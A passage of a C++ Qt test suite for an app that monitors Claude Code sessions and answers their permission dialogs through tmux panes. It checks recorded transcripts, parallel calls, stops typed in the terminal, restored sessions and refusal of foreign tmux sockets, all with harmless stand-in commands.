                 u"Claude Code's dialog is hidden in its terminal for the moment: answer once "
                 u"it shows again"_s);
        QCOMPARE(readText(out), QString());

        show(back);
        QTRY_VERIFY_WITH_TIMEOUT(!request().dialogHidden, 30000);
        answer();
        QTRY_VERIFY_WITH_TIMEOUT(taken.has_value(), 30000);
        QVERIFY2(taken->has_value(), qPrintable(taken->has_value() ? QString() : taken->error()));
        QCOMPARE(readText(out), u"Yes\n"_s);
    }

private:
    // Claude Code's dialog for the first of two parallel calls ("touch
    // one.txt", then "touch two.txt"), redrawn by a stand-in in a private
    // tmux pane, beside the recorded transcript that holds both calls.
    struct ParallelCallsInAPane
    {
        QString recorded = readText(QStringLiteral(HALCYRA_TEST_DATA "/terminal/dialogs/plain-bash.txt"));
        testing::PrivateTmux tmux;
        QTemporaryDir dir;
        QString screenFile = dir.filePath(QStringLiteral("screen.txt"));
        QString out = dir.filePath(QStringLiteral("chosen"));
        QString paneId;
        qint64 panePid = 0;
        qint64 standIn = 0;
        // The two calls' tool-use ids, as the recorded transcript has them.
        const QString first = u"toolu_01AAAAAAAAAAAAAAAAAAAAAAAA"_s;
        const QString second = u"toolu_01BBBBBBBBBBBBBBBBBBBBBBBB"_s;

        QString dialogOf(const QString &command, const QString &description) const
        {
            return QString(recorded)
                .replace(u"touch marker.txt"_s, command)
                .replace(u"Create a marker file"_s, description);
        }
    };

    void startParallelCalls(ParallelCallsInAPane &pane)
    {
        QVERIFY(writeText(pane.screenFile, pane.dialogOf(u"touch one.txt"_s, u"Create one"_s)));
        pane.paneId =
            pane.tmux.newSession(QStringLiteral("d"), redrawnDialogStandIn(pane.screenFile, pane.out));
        pane.panePid = pane.tmux.paneFormat(pane.paneId, QStringLiteral("#{pane_pid}")).toLongLong();
        const auto capture = [&] {
            return pane.tmux.tmux({u"capture-pane"_s, u"-p"_s, u"-t"_s, pane.paneId});
        };
        QTRY_VERIFY_WITH_TIMEOUT(capture().contains(u"touch one.txt"_s), 60000);
        pane.standIn = standInOf(pane.panePid);
        QVERIFY(pane.standIn > 0);
        QVERIFY(testing::writeRecordedTranscript(
            u"t6_tui_parallel_permission/-home-dev-project/11111111-2222-4333-8444-555555555555"_s, -1,
            transcripts::sessionTranscriptPath(pane.dir.path(), u"dialog"_s)));
    }

    // The first of the two calls asked in the pane's dialog: the card asks
    // it with the dialog's command, and the session's chat holds both calls.
    void askTheFirstCall(ParallelCallsInAPane &pane, MonitorFixture &f)
    {
        f.askInDialog(u"dialog"_s, pane.dir.path(), pane.panePid, pane.first);
        QTRY_VERIFY_WITH_TIMEOUT(f.request(u"dialog"_s).value_or(model::PermissionContext{}).dialogCommand ==
                                     u"touch one.txt"_s,
                                 60000);
        QTRY_VERIFY(f.session(u"dialog"_s)->chatItems.size() >= 2);
    }

private slots:

    // Claude Code asks a session's open calls one after another: once the
    // dialog followed gives way to the next call's (answered in the
    // terminal, or from the card), the card asks that call with the dialog's
    // own options at once, with no notice of Claude Code's to wait for, and
    // its answer goes into that dialog. (The recorded transcript of two
    // parallel calls, "touch one.txt" and "touch two.txt", each shown in the
    // recorded dialog.)
    void theNextCallsDialogGetsItsCardFromThePane()
    {
        ParallelCallsInAPane pane;
        startParallelCalls(pane);
        if (QTest::currentTestFailed())
            return;

        MonitorFixture f(pane.tmux.serverArgs());
        askTheFirstCall(pane, f);
        if (QTest::currentTestFailed())
            return;
        const auto request = [&] { return f.request(u"dialog"_s).value_or(model::PermissionContext{}); };

        // Answered in the terminal: Claude Code shows the next call's dialog.
        QVERIFY(writeText(pane.screenFile, pane.dialogOf(u"touch two.txt"_s, u"Create two"_s)));
        ::kill(pid_t(pane.standIn), SIGUSR1);
        QTRY_VERIFY_WITH_TIMEOUT(request().toolUseId == pane.second, 30000);
        QCOMPARE(request().dialogCommand, u"touch two.txt"_s);
        QCOMPARE(request().dialogOptions, (QStringList{u"No"_s, u"Yes"_s}));
        QVERIFY(!request().dialogHidden);
        QVERIFY(request().inTerminalDialog);

        std::optional<sessions::SessionMonitor::Typed> taken;
        f.monitor->chooseInDialog(u"dialog"_s, {u"Do you want to proceed?"_s}, u"Yes"_s, true, nullptr,
                                  [&](const sessions::SessionMonitor::Typed &t) { taken = t; });
        QTRY_COMPARE_WITH_TIMEOUT(readText(pane.out), u"Yes\n"_s, 30000);
        // Claude Code records nothing of the call while its command runs:
        // once the wait for its record is over, the keys the dialog took count.
        QTRY_VERIFY_WITH_TIMEOUT(
            [&] {
                f.monitorClock.advance(std::chrono::milliseconds(250));
                return taken.has_value();
            }(),
            60000);
        QVERIFY2(taken->has_value(), qPrintable(taken->has_value() ? QString() : taken->error()));
        QCOMPARE(readText(pane.out), u"Yes\n"_s);
    }

    // Two parallel calls asked in Claude Code's own dialog: the first
    // answered in the terminal, Claude Code shows its prompt for 1.5 s, then
    // the second call's dialog, telling of it only seconds later. The card
    // asks the second call with the dialog's options within a second of the
    // dialog, from the pane, with no notice to wait for.
    void theNextDialogAfterThePromptGetsItsCardAtOnce()
    {
        ParallelCallsInAPane pane;
        startParallelCalls(pane);
        if (QTest::currentTestFailed())
            return;

        MonitorFixture f(pane.tmux.serverArgs());
        askTheFirstCall(pane, f);
        if (QTest::currentTestFailed())
            return;
        const auto request = [&] { return f.request(u"dialog"_s).value_or(model::PermissionContext{}); };

        // Answered in the terminal: the prompt shows, the request ends.
        QVERIFY(!pane.tmux.tmux({u"send-keys"_s, u"-t"_s, pane.paneId, u"Enter"_s}).isNull());
        QTRY_COMPARE(readText(pane.out), u"No\n"_s);
        QTRY_VERIFY_WITH_TIMEOUT(request().toolUseId.isEmpty(), 30000);
        QTest::qWait(1500); // Claude Code's prompt between its two dialogs
        QVERIFY(writeText(pane.screenFile, pane.dialogOf(u"touch two.txt"_s, u"Create two"_s)));
        QElapsedTimer shown;
        ::kill(pid_t(pane.standIn), SIGUSR1);
        shown.start();
        QTRY_VERIFY_WITH_TIMEOUT(request().toolUseId == pane.second, testing::scaledWaitMs(5000));
        QVERIFY2(shown.elapsed() <= testing::scaledWaitMs(1000),
                 qPrintable(QString::number(shown.elapsed())));
        QCOMPARE(request().dialogCommand, u"touch two.txt"_s);
        QCOMPARE(request().dialogOptions, (QStringList{u"No"_s, u"Yes"_s}));
        QVERIFY(!request().dialogHidden);
    }

    // A pick in Claude Code's dialog counts only once Claude Code's record
    // of the call agrees: the dialog went, and its transcript (recorded
    // 2.1.346 runs: a Bash call run after "Yes", one refused by "No") holds
    // the call's result. Where a key typed in the terminal made the other
    // choice, the pick is a failure that says plainly what Claude Code did,
    // and the user is told of it, card or no card.
    // The card's answer counts where Claude Code's record of the call agrees
    // with it (a run with a Yes, a refusal with a No), whatever the pane
    // showed of the keys. Where it disagrees (a key in the terminal answered
    // otherwise, before the keys or drawn late), the answer does not count,
    // and the card and the notice say what Claude Code did, and where the
    // app's digit stands: taken back out of the prompt (it held just the
    // digit, and no key came since), or left at its start (the user typing
    // on at once). A dialog answered in the terminal before any key of the
    // app's is told too, as answered there.
    void answerCountsWhereThePaneShowsItTaken_data()
    {
        QTest::addColumn<QString>("recording"); // relative to the recorded transcripts
        QTest::addColumn<int>("lines");
        QTest::addColumn<QString>("call");
        QTest::addColumn<QString>("screen");
        QTest::addColumn<QString>("mode");      // the stand-in's
        QTest::addColumn<QString>("meanwhile"); // a key of the user's reaching the dialog first
        QTest::addColumn<QString>("typing");    // the user's, right after the app's keys
        QTest::addColumn<QString>("pick");
        QTest::addColumn<QString>("chosen"); // what the dialog took
        QTest::addColumn<bool>("counted");   // the card's answer as given
        QTest::addColumn<QString>("told");   // the notice; empty: none
        QTest::addColumn<QString>("prompt"); // Claude Code's prompt at the end, where it asked
        QTest::addColumn<model::SessionPhase::Kind>("then");
        const QString ran = u"../../claudecode/plan-mode-bash-asked-in-dialog/transcripts/-home-dev-project/"
                            u"850dc019-6aad-4a37-9c22-6911bf462d67"_s;
        const QString ranCall = u"toolu_01AskedInDialog0000000001"_s;
        const QString refused = u"t2_tui_deny/-home-dev-project/b6a05421-5f28-456e-b6ef-b919e0705216"_s;
        const QString refusedCall = u"toolu_01fsP8vH3ZQLAgs6sEdlc0Zu08"_s;
        const auto working = model::SessionPhase::Kind::processing;
        const auto waiting = model::SessionPhase::Kind::waitingForInput;
        const QString plain = u"plain-bash"_s;
        const QString numbered = u"numbered-long-path"_s;
        const QString there = u"Claude Code's dialog was answered in its terminal: "_s;
        const QString notCounted = u" The card's answer did not count."_s;
        const QString didNotRun = there + u"it did not run the command."_s + notCounted;
        const QString didRun = there + u"it ran the command."_s + notCounted;
        QTest::newRow("Yes, taken, and it ran")
            << ran << 33 << ranCall << plain << QString() << QString() << QString() << u"Yes"_s << u"Yes"_s
            << true << QString() << QString() << working;
        QTest::newRow("No, taken, and it was refused")
            << refused << 30 << refusedCall << plain << QString() << QString() << QString() << u"No"_s
            << u"Escape"_s << true << QString() << QString() << waiting;
        QTest::newRow("No by its number, taken, and it was refused")
            << refused << 30 << refusedCall << numbered << QString() << QString() << QString() << u"No"_s
            << u"No"_s << true << QString() << QString() << waiting;
        // The record decides, not the screen.
        QTest::newRow("Yes, taken, though the record has it refused")
            << refused << 30 << refusedCall << plain << QString() << QString() << QString() << u"Yes"_s
            << u"Yes"_s << false << didNotRun << QString() << waiting;
        QTest::newRow("No, taken, though the record has it run")
            << ran << 33 << ranCall << plain << QString() << QString() << QString() << u"No"_s << u"Escape"_s
            << false << didRun << QString() << working;
        // The user's key first, drawn before the app's keys: none pressed.
        QTest::newRow("Yes, the terminal's No first")
            << refused << 30 << refusedCall << numbered << QString() << u"4"_s << QString() << u"Yes"_s
            << u"No"_s << false << didNotRun << QString() << waiting;
        QTest::newRow("Yes, the terminal's Yes first")
            << ran << 33 << ranCall << numbered << QString() << u"1"_s << QString() << u"Yes"_s << u"Yes"_s
            << true << there + u"it ran the command."_s << QString() << working;
        QTest::newRow("No, the terminal's Yes first")
            << ran << 33 << ranCall << numbered << QString() << u"1"_s << QString() << u"No"_s << u"Yes"_s
            << false << didRun << QString() << working;
        // The user's key first, Claude Code drawing late: the app's digit
        // reaches the prompt.
        QTest::newRow("Yes, the terminal's No first, drawn late")
            << refused << 30 << refusedCall << numbered << u"drafts,late"_s << u"4"_s << QString() << u"Yes"_s
            << u"No"_s << false
            << didNotRun + u" The app's \"1\" went to your prompt and was taken back out."_s << QString()
            << waiting;
        QTest::newRow("Yes, the terminal's No first, drawn late, typing on")
            << refused << 30 << refusedCall << numbered << u"drafts,late"_s << u"4"_s << u"v1"_s << u"Yes"_s
            << u"No"_s << false
            << didNotRun +
                   u" The app's \"1\" is at the start of your prompt: delete it before you press Enter."_s
            << u"1v1"_s << waiting;
        // Agreeing, drawn late: the digit in the prompt may be the user's,
        // and is left as it stands.
        QTest::newRow("No, the terminal's No first, drawn late")
            << refused << 30 << refusedCall << numbered << u"drafts,late"_s << u"4"_s << QString() << u"No"_s
            << u"No"_s << true << QString() << u"4"_s << waiting;
    }
    void answerCountsWhereThePaneShowsItTaken()
    {
        QFETCH(QString, recording);
        QFETCH(int, lines);
        QFETCH(QString, call);
        QFETCH(QString, screen);
        QFETCH(QString, mode);
        QFETCH(QString, meanwhile);
        QFETCH(QString, typing);
        QFETCH(QString, pick);
        QFETCH(QString, chosen);
        QFETCH(bool, counted);
        QFETCH(QString, told);
        QFETCH(QString, prompt);
        QFETCH(model::SessionPhase::Kind, then);
        testing::PrivateTmux tmux;
        QTemporaryDir dir;
        const QString out = dir.filePath(QStringLiteral("chosen"));
        const QString paneId = tmux.newSession(QStringLiteral("d"), dialogStandIn(screen, out, mode));
        const qint64 pid = tmux.paneFormat(paneId, QStringLiteral("#{pane_pid}")).toLongLong();
        const auto capture = [&] {
            return tmux.tmux(
                {QStringLiteral("capture-pane"), QStringLiteral("-p"), QStringLiteral("-t"), paneId});
        };
        QTRY_VERIFY_WITH_TIMEOUT(capture().contains(QStringLiteral("Do you want to proceed?")), 60000);
        // What Claude Code recorded of the call once its dialog was answered.
        const QString sessionId = QStringLiteral("dialog");
        const QString transcript = transcripts::sessionTranscriptPath(dir.path(), sessionId);
        QVERIFY(testing::writeRecordedTranscript(recording, lines, transcript));
        auto removeTranscript = qScopeGuard([&] { QFile::remove(transcript); });

        MonitorFixture f(tmux.serverArgs());
        f.askInDialog(sessionId, dir.path(), pid, call);
        QTRY_VERIFY_WITH_TIMEOUT(f.request(sessionId) && !f.request(sessionId)->dialogOptions.isEmpty(),
                                 60000);
        // On the pick's thread: the user's key, taken by the dialog (and,
        // unless Claude Code draws late, the dialog drawn gone).
        f.monitor->setBeforeDialogKeys([&] {
            if (meanwhile.isEmpty())
                return;
            tmux.tmux({u"send-keys"_s, u"-t"_s, paneId, meanwhile});
            const bool late = mode.contains(u"late");
            QElapsedTimer waited;
            waited.start();
            while ((late ? readText(out).isEmpty() : !terminal::readPromptInput(capture())) &&
                   waited.elapsed() < testing::scaledWaitMs(30000))
                QThread::msleep(20);
        });
        f.monitor->setAfterDialogKeys([&] {
            if (!typing.isEmpty())
                tmux.tmux({u"send-keys"_s, u"-t"_s, paneId, u"-l"_s, typing});
        });
        QSignalSpy notices(f.monitor.get(), &sessions::SessionMonitor::answerFailed);
        std::optional<sessions::SessionMonitor::Typed> taken;
        f.monitor->chooseInDialog(sessionId, {QStringLiteral("Do you want to proceed?")}, pick, true, nullptr,
                                  [&](const sessions::SessionMonitor::Typed &t) { taken = t; });
        QTRY_VERIFY_WITH_TIMEOUT(taken.has_value(), 60000);
        QCOMPARE(readText(out), chosen + u'\n');
        QCOMPARE(taken->has_value() ? QString() : taken->error(), counted ? QString() : told);
        QCOMPARE(notices.size(), told.isEmpty() ? 0 : 1);
        if (!told.isEmpty())
            QCOMPARE(notices.first().at(1).toString(), told);
        if (!meanwhile.isEmpty())
            QTRY_COMPARE(terminal::readPromptInput(capture()), std::optional(prompt));
        QTRY_COMPARE(f.session(sessionId)->phase.kind(), then);
    }

    // A command approved from the card runs; the user stops it in the
    // terminal (Escape) a second later, half a minute later, or after the
    // wait for the dialog's going, and types on. Claude Code records the
    // stop as it records a refusal ("User rejected tool use", the recorded
    // 2.1.346 lines): the stop is the user's, shown as the call's end, never
    // as the card's answer failed, and no key of the app's touches the
    // prompt.
    void approvedCommandStoppedInTheTerminal_data()
    {
        QTest::addColumn<int>("stoppedAfterMs");
        QTest::newRow("after a second") << 1000;
        QTest::newRow("after half a minute") << 30000;
        QTest::newRow("after the wait for the dialog's going")
            << int(sessions::SessionMonitor::DialogAnswerWait.count()) + 1000;
    }
    void approvedCommandStoppedInTheTerminal()
    {
        QFETCH(int, stoppedAfterMs);
        testing::PrivateTmux tmux;
        QTemporaryDir dir;
        const QString out = dir.filePath(QStringLiteral("chosen"));
        const QString paneId =
            tmux.newSession(QStringLiteral("d"), dialogStandIn(u"numbered-long-path"_s, out, u"drafts"_s));
        const qint64 pid = tmux.paneFormat(paneId, QStringLiteral("#{pane_pid}")).toLongLong();
        const auto prompt = [&] {
            return terminal::readPromptInput(tmux.tmux({u"capture-pane"_s, u"-p"_s, u"-t"_s, paneId}));
        };
        QTRY_VERIFY_WITH_TIMEOUT(tmux.tmux({u"capture-pane"_s, u"-p"_s, u"-t"_s, paneId})
                                     .contains(QStringLiteral("Do you want to proceed?")),
                                 60000);
        // The call as Claude Code asked it; its stop comes later.
        const QString sessionId = QStringLiteral("stopped");
        const QString recorded =
            u"t7_tui_stopped_during_run/-home-dev-project/8c7026c6-b224-4bca-bb72-b0167d6ced2e"_s;
        const QString call = u"toolu_01AAAAAAAAAAAAAAAAAAAAAAA1"_s;
        const QString transcript = transcripts::sessionTranscriptPath(dir.path(), sessionId);
        QVERIFY(testing::writeRecordedTranscript(recorded, 30, transcript));
        auto removeTranscript = qScopeGuard([&] { QFile::remove(transcript); });

        MonitorFixture f(tmux.serverArgs());
        f.askInDialog(sessionId, dir.path(), pid, call);
        f.monitor->watchTranscript(sessionId, dir.path());
        QTRY_VERIFY_WITH_TIMEOUT(f.request(sessionId) && !f.request(sessionId)->dialogOptions.isEmpty(),
                                 60000);
        QSignalSpy told(f.monitor.get(), &sessions::SessionMonitor::answerFailed);
        std::optional<sessions::SessionMonitor::Typed> taken;
        f.monitor->chooseInDialog(sessionId, {QStringLiteral("Do you want to proceed?")}, u"Yes"_s, true,
                                  nullptr, [&](const sessions::SessionMonitor::Typed &t) { taken = t; });
        QTRY_COMPARE_WITH_TIMEOUT(readText(out), u"Yes\n"_s, 60000);
        QTRY_COMPARE(f.session(sessionId)->phase.kind(), model::SessionPhase::Kind::processing);

        // The command runs; the user stops it and types on, while the
        // monitor reads Claude Code's record of the call, or after.
        const auto advance = [&](int ms) {
            for (int step = 0; step < ms; step += 250) {
                f.monitorClock.advance(std::chrono::milliseconds(250));
                QCoreApplication::processEvents();
            }
        };
        advance(stoppedAfterMs);
        const QStringList lines = readText(QStringLiteral(HALCYRA_TEST_DATA "/transcripts/claude-code/") +
                                           recorded + QStringLiteral(".jsonl"))
                                      .split(u'\n');
        QFile appended(transcript);
        QVERIFY(appended.open(QIODevice::Append));
        for (qsizetype line = 30; line < 33; ++line)
            appended.write((lines.at(line) + u'\n').toUtf8());
        appended.close();
        tmux.tmux({u"send-keys"_s, u"-t"_s, paneId, u"-l"_s, u"use v1"_s});
        advance(int(sessions::SessionMonitor::DialogAnswerWait.count()) + 2000);
        // A stop during the run is no refusal: the card's Yes counted.
        QTRY_VERIFY_WITH_TIMEOUT(taken.has_value(), 60000);
        QVERIFY2(taken->has_value(), qPrintable(taken->has_value() ? QString() : taken->error()));

        // The stop shows as the call's end: the session no longer works.
        QTRY_VERIFY_WITH_TIMEOUT(f.session(sessionId)->phase.kind() != model::SessionPhase::Kind::processing,
                                 30000);
        QTRY_COMPARE(prompt(), std::optional(u"use v1"_s));
        QCOMPARE(told.size(), 0);
        QCOMPARE(readText(out), u"Yes\n"_s);
        QCOMPARE(prompt(), std::optional(u"use v1"_s));
    }

    // After a restart, a session whose Claude Code waits at its permission
    // dialog comes back from the log waiting for approval, and no hook event
    // follows. Its transcript is watched as a hooked session's is, and a
    // refusal picked from the panel is followed to where Claude Code went:
    // its record has the call refused and the turn interrupted (the recorded
    // 2.1.346 lines), and the session waits for the user's next word. The
    // pane runs the dialog stand-in as "claude", the process the log names.
    void restoredRequestRefusedFromThePanelWaitsForInput()
    {
        testing::PrivateTmux tmux;
        QTemporaryDir dir, bin;
        const QString claude = bin.filePath(QStringLiteral("claude"));
        QVERIFY(QFile::link(QStringLiteral("/usr/bin/python3"), claude));
        const QString out = dir.filePath(QStringLiteral("chosen"));
        const QString paneId = tmux.newSession(
            QStringLiteral("d"), QStringLiteral("exec '%1' '" HALCYRA_SOURCE_ROOT
                                                "/tests/sessions/terminaldialog.py' '" HALCYRA_TEST_DATA
                                                "/terminal/dialogs/plain-bash.txt' '%2'")
                                     .arg(claude, out));
        const qint64 pid = tmux.paneFormat(paneId, QStringLiteral("#{pane_pid}")).toLongLong();
        QTRY_VERIFY_WITH_TIMEOUT(
            tmux.tmux({QStringLiteral("capture-pane"), QStringLiteral("-p"), QStringLiteral("-t"), paneId})
                .contains(QStringLiteral("Do you want to proceed?")),
            60000);

        // What Claude Code keeps: the transcript with the Bash call asked,
        // and the record of its process at the dialog.
        const QString sessionId = QStringLiteral("restored");
        const QString cwd = dir.path();
        const QString transcript = transcripts::sessionTranscriptPath(cwd, sessionId);
        const QString recorded = u"t2_tui_deny/-home-dev-project/b6a05421-5f28-456e-b6ef-b919e0705216"_s;
        QVERIFY(testing::writeRecordedTranscript(recorded, 29, transcript));
        const QString recordPath = QDir::homePath() + QStringLiteral("/.claude/sessions/%1.json").arg(pid);
        auto removeFiles = qScopeGuard([&] {
            QFile::remove(transcript);
            QFile::remove(recordPath);
        });
        QVERIFY(QDir().mkpath(QFileInfo(recordPath).path()));
        QFile record(recordPath);
        QVERIFY(record.open(QIODevice::WriteOnly));
        record.write(QJsonDocument(QJsonObject{{u"pid"_s, pid},
                                               {u"sessionId"_s, sessionId},
                                               {u"cwd"_s, cwd},
                                               {u"status"_s, u"waiting"_s},
                                               {u"waitingFor"_s, u"permission prompt"_s}})
                         .toJson());
        record.close();

        // The log outlives the store that writes to it.
        sessions::SessionPersistence log(dir.filePath(QStringLiteral("sessions.wal")));
        MonitorFixture f(tmux.serverArgs());
        model::SessionState logged =
            model::SessionState::create(sessionId, cwd, QDateTime::currentDateTimeUtc());
        logged.pid = pid;
        logged.phase = model::SessionPhase::processing();
        log.persist({logged});
        log.flush();
        sessions::SessionLifecycle lifecycle({f.store, log, platform::processTable(), f.monitorClock});
        lifecycle.follow(*f.monitor);
        f.monitor->startMonitoring();

        const auto request = [&] { return f.request(sessionId); };
        QTRY_VERIFY_WITH_TIMEOUT(request() && !request()->dialogOptions.isEmpty(), 60000);
        QCOMPARE(request()->toolName, QStringLiteral("Bash"));
        QVERIFY(f.watchers.isRegistered(sessionId));

        std::optional<sessions::SessionMonitor::Typed> taken;
        f.monitor->refuseInDialog(sessionId, {QStringLiteral("Do you want to proceed?")},
                                  QStringLiteral("No"), nullptr,
                                  [&](const sessions::SessionMonitor::Typed &t) { taken = t; });
        QTRY_COMPARE_WITH_TIMEOUT(readText(out), QStringLiteral("Escape\n"), 60000);
        // Claude Code records the refusal as it takes it: the call's
        // result and the interrupt, appended.
        const QStringList lines = readText(QStringLiteral(HALCYRA_TEST_DATA "/transcripts/claude-code/") +
                                           recorded + QStringLiteral(".jsonl"))
                                      .split(u'\n');
        QFile appended(transcript);
        QVERIFY(appended.open(QIODevice::Append));
        for (qsizetype line = 29; line < 32; ++line)
            appended.write((lines.at(line) + u'\n').toUtf8());
        appended.close();

        QTRY_VERIFY_WITH_TIMEOUT(taken.has_value(), 60000);
        QVERIFY2(taken->has_value(), qPrintable(taken->has_value() ? QString() : taken->error()));
        QTRY_COMPARE(f.session(sessionId)->phase.kind(), model::SessionPhase::Kind::waitingForInput);
        // The watcher read the interrupt too (it stops after one), and the
        // session still waits for input.
        QTRY_VERIFY(!f.watchers.isRegistered(sessionId));
        QCOMPARE(f.session(sessionId)->phase.kind(), model::SessionPhase::Kind::waitingForInput);
    }

    // The hook script forwards Claude Code's TMUX: the session's own tmux
    // server (here one the monitor's default does not reach) takes the text;
    // a TMUX that names no socket of this user leaves the default server.
    void textReachesTheSessionsOwnTmuxServer_data()
    {
        QTest::addColumn<QString>("tmuxValue"); // "own" and "foreign" stand for real sockets
        QTest::addColumn<bool>("onOwnServer");  // where the session's pane is
        QTest::addColumn<QString>("refusal");   // why nothing is typed; empty: it is
        // A socket refused leaves the session to its terminal: the usual
        // server, where a pane of the same id or terminal may be another, is
        // never asked in its place.
        QTest::newRow("its own server") << QStringLiteral("own") << true << QString();
        QTest::newRow("a regular file named") << QStringLiteral("file") << false << u" is not a socket"_s;
        QTest::newRow("another user's socket named")
            << QStringLiteral("foreign") << false << u" belongs to another user (uid 65534)"_s;
        QTest::newRow("no TMUX forwarded") << QString() << false << QString();
    }
    void textReachesTheSessionsOwnTmuxServer()
    {
        QFETCH(QString, tmuxValue);
        QFETCH(bool, onOwnServer);
        QFETCH(QString, refusal);
        testing::PrivateTmux own;
        testing::PrivateTmux usual;
        QTemporaryDir dir;
        const QString out = dir.filePath(QStringLiteral("typed"));
        testing::PrivateTmux &host = onOwnServer ? own : usual;
        (onOwnServer ? usual : own).newSession(QStringLiteral("idle"), QStringLiteral("sleep 300"));
        const QString paneId =
            host.newSession(QStringLiteral("w"), QStringLiteral("cat > '") + out + QLatin1Char('\''));
        const QString pid = host.paneFormat(paneId, QStringLiteral("#{pane_pid}"));
        QVERIFY(!pid.isEmpty());
        // The hook script reads the terminal from the process's standard
        // input, which the pane's process takes a moment after tmux started it.
        QTRY_COMPARE(QFileInfo(QStringLiteral("/proc/%1/fd/0").arg(pid)).symLinkTarget(),
                     host.paneFormat(paneId, QStringLiteral("#{pane_tty}")));

        QString socket;
        if (tmuxValue == u"own") {
            socket = own.socketPath();
        } else if (tmuxValue == u"file") {
            socket = dir.filePath(QStringLiteral("not-a-socket"));
            QVERIFY(QFile(socket).open(QIODevice::WriteOnly));
        } else if (tmuxValue == u"foreign") {
            if (::geteuid() != 0)
                QSKIP_ABSENT("giving a socket to another user needs root");
            socket = own.socketPath();
            QCOMPARE(::chown(QFile::encodeName(socket).constData(), 65534, 65534), 0);
        }

        MonitorFixture f(usual.serverArgs());
        f.monitor->startMonitoring();
        QTRY_VERIFY(f.server->isListening());
        const QByteArray savedTmux = qgetenv("TMUX");
        qputenv("CLAUDE_PID", pid.toUtf8());
        if (socket.isEmpty())
            qunsetenv("TMUX");
        else
            qputenv("TMUX", (socket + QStringLiteral(",4242,0")).toUtf8());
        const QJsonObject prompt{{QStringLiteral("session_id"), QStringLiteral("own-server")},
                                 {QStringLiteral("hook_event_name"), QStringLiteral("UserPromptSubmit")},
                                 {QStringLiteral("cwd"), dir.path()},
                                 {QStringLiteral("prompt"), QStringLiteral("hi")}};
        auto hook = f.runHook(prompt);
        const bool ran = hook->waitForFinished(20000);
        qunsetenv("CLAUDE_PID");
        qputenv("TMUX", savedTmux);
        QVERIFY(ran);
        QTRY_VERIFY(f.session(QStringLiteral("own-server")) && f.session(QStringLiteral("own-server"))->tty);
        QCOMPARE(f.session(QStringLiteral("own-server"))->tmuxSocket,
                 socket.isEmpty() ? std::nullopt : std::optional(socket));

        std::optional<sessions::SessionMonitor::Typed> typed;
        f.monitor->typeText(QStringLiteral("own-server"), QStringLiteral("hello there"), nullptr,
                            [&](sessions::SessionMonitor::Typed result) { typed = result; });
        QTRY_VERIFY(typed);
        if (!refusal.isEmpty()) {
            QVERIFY(!*typed);
            QVERIFY2(typed->error().contains(u"its socket "_s + socket + refusal),
                     qPrintable(typed->error()));
            QCOMPARE(readText(out), QString());
            return;
        }
        QVERIFY2(*typed, qPrintable(typed->error()));
        QTRY_COMPARE(readText(out), QStringLiteral("hello there\n"));
    }
};

QTEST_GUILESS_MAIN(TestSessionMonitor)
#include "tst_sessionmonitor.moc"
